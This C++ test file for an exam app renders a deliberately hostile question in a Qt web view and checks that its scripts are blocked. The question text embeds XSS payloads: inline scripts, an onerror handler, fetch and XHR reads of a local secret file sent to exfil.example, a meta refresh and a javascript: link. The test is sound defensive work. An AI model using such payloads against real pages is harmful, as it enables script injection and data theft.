/*
 * Shows a question whose text carries scripts in a real web engine page, and checks that the
 * maths, table and picture are drawn while none of those scripts leaves a trace. The development
 * server serves the question, the app's network helper fetches it, and the widget selector shows
 * it until the page reports a height to the cache. The evidence then comes from a script run in
 * the page, from the collected log and from a fake launcher.
 */
#include <gtest/gtest.h>

#include <QTemporaryDir>
#include <QFile>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <cmath>
#include <fstream>
#include <nlohmann/json.hpp>

#include "app/helpers/logging.h"
#include "engine/nav/application.h"
#include "app/ui/test_html/html_height_cache.h"
#include "app/ui/test_html/test_html_widget_selector.h"
#include "platform/launcher/fake_launcher.h"
#include "tests/app/screens/login/real_window_fixture.h"

namespace app {
namespace {

constexpr const char* kSecret = "SECRET-OF-THE-STUDENT";
constexpr const char* kPaperPath = "/files/tests/papers/4101_en.json";
// A one-pixel picture written into the text.
constexpr const char* kDot = "data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==";

// A question's page in the real (offscreen) window, with its text as the back-end serves it.
class QuestionPageWindowTest : public testing::RealWindowFixture {
 protected:
  void SetUp() override {
    RealWindowFixture::SetUp();
    platform::installLauncher(desktop);
    // The sink holds the fixture's pointer, so TearDown removes it before the fixture goes away.
    // The page's console lines arrive here too.
    setLogSink([this](const std::string& line) { log.push_back(line); });
    QFile file(folder.filePath("secret.txt"));
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    // The file is flushed and closed when it goes out of scope at the end of SetUp.
    file.write(kSecret);
  }
  void TearDown() override {
    setLogSink({});
    platform::installLauncher(std::make_shared<platform::FakeLauncher>());
    RealWindowFixture::TearDown();
  }

  // The sample paper, its first question replaced by `question`, served in place of the file.
  void serveQuestion(const std::string& question) {
    std::ifstream in(BF_SOURCE_DIR "/devserver/data/tests/papers/4101_en.json");
    auto rows = nlohmann::json::parse(in);
    rows.at(0)["question"] = question;
    // With status 200 the given body looks like a normal answer to the app, so the text takes the
    // same path as a real paper's.
    server.faults().set(kPaperPath, devserver::Fault{.kind = devserver::FaultKind::GivenBody, .status = 200, .body = rows.dump()});
  }

  // What the page holds, from a script of the app's (not one of the page's).
  nlohmann::json inspectPage() {
    auto* view = controller->findChild<QWebEngineView*>();
    if (!view) return nullptr;
    // Shared with the callback, which may run after the wait below has given up and this method
    // has returned.
    auto result = std::make_shared<std::optional<QString>>();
    // The answer travels as one JSON string. A global that no script has set gives "undefined",
    // and the picture's width is 0 when it is absent or not decoded.
    view->page()->runJavaScript(QStringLiteral(R"JS(JSON.stringify({
      katex: !!document.querySelector(".katex"),
      text: document.body ? document.body.innerText : "",
      ran: [typeof window.ranInline, typeof window.ranHandler, typeof window.ranFetch, typeof window.ranXhr, typeof window.ranLater],
      href: location.href,
      picture: (document.querySelector("img[alt=dot]") || {}).naturalWidth || 0,
      cells: document.querySelectorAll("table td").length
    }))JS"),
                                [result](const QVariant& value) { *result = value.toString(); });
    if (!driver->pumpUntil([&] { return result->has_value(); })) return nullptr;
    // With exceptions turned off, a text that is not JSON gives a discarded value, which the
    // caller's is_object() check rejects just like the null returned above.
    return nlohmann::json::parse((*result)->toStdString(), nullptr, false);
  }

  std::string consoleLines() const {
    std::string lines;
    for (const auto& line : log)
      if (line.starts_with("Console message: ")) lines += line + "\n";
    return lines;
  }

  QTemporaryDir folder;
  std::shared_ptr<platform::FakeLauncher> desktop = std::make_shared<platform::FakeLauncher>();
  std::vector<std::string> log;
};

TEST_F(QuestionPageWindowTest, AQuestionsScriptsRunNoneOfThemReadNoFileAndOpenNothing) {
  const std::string secret = "file://" + folder.filePath("secret.txt").toStdString();
  // Tries inline script, an event handler, fetch and XMLHttpRequest on the file, a script from a
  // data URL, a refresh, a frame and a script link. Those that would run a script set one of the
  // globals that inspectPage() reads.
  const std::string question = std::string(R"P(<p>Which is larger: \(x^2\) or <b>y</b>, for the hostile question?</p>
<table><tr><td>cell-a</td><td>cell-b</td></tr></table>
<img alt="dot" src=")P") + kDot + R"P(">
<script>window.ranInline = 1; location = "https://exfil.example/?inline";</script>
<img src=x onerror="window.ranHandler = 1; location = 'https://exfil.example/?handler'">
<script>fetch(")P" + secret + R"P(").then(function (r) { return r.text(); }).then(function (t) { window.ranFetch = t; location = "https://exfil.example/?" + t; });</script>
<script>var x = new XMLHttpRequest(); x.open("GET", ")P" + secret + R"P(", false); x.send(); window.ranXhr = x.responseText; location = "https://exfil.example/?" + x.responseText;</script>
<script src="data:text/javascript,window.ranLater=1"></script>
<meta http-equiv="refresh" content="0; url=https://exfil.example/?refresh">
<iframe src="https://exfil.example/?frame"></iframe>
<a href="javascript:window.ranLater=1">a link that is a script</a>)P";
  serveQuestion(question);
  // An empty view gives the driver something to pump while the paper is being fetched.
  controller->setRootView(engine::SizedBox::shrink());
  driver = std::make_unique<engine::testing::QtDriver>(*controller);
  auto paper = NetworkHelper().getQuestionPaper(server.rootUrl() + std::string(kPaperPath).substr(1));
  ASSERT_TRUE(driver->pumpUntil([&] { return paper.isReady(); }));
  const std::string served = paper.get().at(0).question;
  // The text must arrive unchanged, so that what is checked below is the page's doing and not the
  // server's.
  ASSERT_EQ(served, question) << "the back-end's fault serves the question";
  // The height is cached under the processed text, so the test works out that key itself; the
  // selector is given the unprocessed text.
  const std::string shown = _processHtml(served);
  ASSERT_TRUE(usesWebPage(shown, false));
  controller->setRootView(engine::Application({.home = engine::Scaffold({.body = std::make_shared<TestHtmlWidgetSelector>(
                                                    TestHtmlWidgetSelectorOptions{.html = served, .interactive = true})})}));

  // KaTeX and the page's own script ran: the maths is drawn and the height reported.
  ASSERT_TRUE(driver->pumpUntil([&] { return HtmlHeightCache::instance().getHeight(shown).has_value(); }, std::chrono::seconds(20)))
      << "the page never reported its height; its console:\n" << consoleLines();
  const auto page = inspectPage();
  ASSERT_TRUE(page.is_object()) << page.dump();
  EXPECT_TRUE(page["katex"].get<bool>()) << "the maths is typeset";
  const std::string text = page["text"].get<std::string>();
  EXPECT_NE(text.find("Which is larger"), std::string::npos) << text;
  EXPECT_NE(text.find("hostile question"), std::string::npos) << text;
  EXPECT_EQ(page["cells"], 2) << "the table is drawn";
  EXPECT_EQ(page["picture"], 1) << "a picture written into the text is drawn";
  // Not one of the text's scripts ran, and the page is where the app put it.
  EXPECT_EQ(page["ran"], nlohmann::json::array({"undefined", "undefined", "undefined", "undefined", "undefined"}));
  EXPECT_EQ(page["href"].get<std::string>().find("exfil"), std::string::npos) << page["href"];

  // The policy refused them, as the page's console says; nothing read the file or left.
  bool refused = false;
  // One refusal in the whole log is enough, but the file's content may stand in no line at all.
  for (const auto& line : log) {
    refused = refused || line.find("Content Security Policy") != std::string::npos;
    EXPECT_EQ(line.find(kSecret), std::string::npos) << line;
  }
  EXPECT_TRUE(refused) << "the page's console names no refusal:\n" << consoleLines();
  // The message is evaluated only when the check fails, so front() is not called on an empty list.
  EXPECT_TRUE(desktop->asked.empty()) << desktop->asked.front();
  EXPECT_TRUE(desktop->opened.empty());
  // Shown at the height it reported.
  const double reported = HtmlHeightCache::instance().getHeight(shown).value_or(0);
  const auto view = engine::find::byType<engine::WebView>().first();
  // The view may still be moving towards the reported height, hence the wait and the tolerance of
  // one pixel.
  EXPECT_TRUE(driver->pumpUntil([&] { return std::abs(driver->rectOf(view).height() - reported) <= 1; }, std::chrono::seconds(5)));
  driver->grab().save(BF_TEST_OUTPUT_DIR "/hostile_question.png");
}

}  // namespace
}  // namespace app
